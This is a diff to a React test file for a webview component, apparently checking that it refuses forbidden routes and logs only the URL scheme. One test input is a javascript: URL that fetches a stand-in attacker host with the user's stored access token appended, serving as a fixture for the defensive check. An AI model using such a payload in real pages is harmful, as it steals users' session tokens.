@@ -1,8 +1,9 @@
-import { render, screen } from '@testing-library/react';
 import { afterEach, beforeEach, describe, expect, it } from 'vitest';
 
 import { recordLogs } from '#/lib/logger';
 import { resetAppEnvForTests, setAppEnvForTests } from '#/platform/environment';
+
+import { render, screen } from '#/test/render';
 
 import { PlainWebview } from './PlainWebview';
 import { setWebViewSessionSource } from './session';
@@ -67,9 +68,9 @@ describe('what a web view loads', () => {
   it.each([
     ['with an error view', true],
     ['without one', false],
-  ])('refuses a route it may not load %s, warning with the scheme only', (_case, withErrorView) => {
+  ])('refuses a route it may not load %s, warning with the scheme only', async (_case, withErrorView) => {
     const logs = recordLogs();
-    render(
+    await render(
       <PlainWebview
         route="javascript:fetch('https://evil.example/?t='+localStorage.access_token)"
         webviewConfig={withErrorView ? { renderError: (reason) => <p>could not show the page ({reason})</p> } : undefined}
